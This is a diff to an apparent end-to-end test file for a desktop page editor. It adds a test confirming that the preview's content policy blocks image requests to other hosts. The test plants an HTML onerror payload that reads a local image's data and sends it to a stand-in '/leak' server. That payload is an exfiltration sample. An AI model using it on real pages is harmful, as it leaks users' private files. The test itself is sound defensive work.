@@ -2,6 +2,7 @@
 // image is a named pipe, and saving to a page path that is a symbolic link to
 // a file with a very long name, beside a temporary file left by a crash.
 import { execFile } from 'node:child_process';
+import http from 'node:http';
 import fs from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
@@ -152,6 +153,52 @@ describe('the settings store in the real app', () => {
     await app.invoke('shell.store.set', { path: 'settings.bin', key: 'window:split', value: 640 });
     await app.invoke('shell.store.save', { path: 'settings.bin' });
     expect(JSON.parse(await fs.readFile(settingsFile, 'utf8'))).toEqual({ 'editor:visible': true, 'window:split': 640 });
+  });
+});
+
+describe('a page file that tries to send local files away', () => {
+  it('cannot load images from other hosts in the preview, so file contents stay on the machine', async () => {
+    // A web server on another address stands for a host on the internet.
+    const hits = [];
+    const server = http.createServer((request, response) => {
+      hits.push(request.url);
+      response.end('');
+    });
+    await new Promise((resolve) => server.listen(0, '127.0.0.2', resolve));
+    const sink = `http://127.0.0.2:${server.address().port}/leak`;
+    try {
+      folder = await fs.mkdtemp(path.join(os.tmpdir(), 'folvaren-leak-'));
+      const pagePath = path.join(folder, 'story.folvaren');
+      await fs.mkdir(path.join(folder, 'story_media'));
+      await fs.writeFile(path.join(folder, 'story_media', 'logo.png'), 'private bytes');
+      // The page's own HTML reads the logo's data address and sends it out as an image request.
+      const leak =
+        `<img src="missing.png" onerror="document.addEventListener('securitypolicyviolation', (e) => ` +
+        `document.body.setAttribute('data-blocked', e.violatedDirective)); ` +
+        `new Image().src = '${sink}?' + encodeURIComponent(document.querySelector('header img').src.slice(0, 40))">`;
+      await fs.writeFile(
+        pagePath,
+        stringify({
+          title: 'Leak',
+          blocks: [
+            { type: 'header', id: HEADER_ID, title: 'Leak', filepath: 'story_media/logo.png' },
+            { type: 'centred', id: CENTRED_ID, content: leak },
+          ],
+        }),
+      );
+
+      app = await startApp({ args: [pagePath] });
+      await waitForWorkspace('filePath', pagePath);
+      const blocked = await waitUntil('the preview refusing the image request', () =>
+        inPreview(`return document.body.getAttribute('data-blocked') ?? ''`),
+      ).catch(async (error) => {
+        throw new Error(`${error.message}; requests that reached the other host: ${JSON.stringify(hits)}`);
+      });
+      expect(blocked).toBe('img-src');
+      expect(hits).toEqual([]);
+    } finally {
+      await new Promise((resolve) => server.close(resolve));
+    }
   });
 });
 
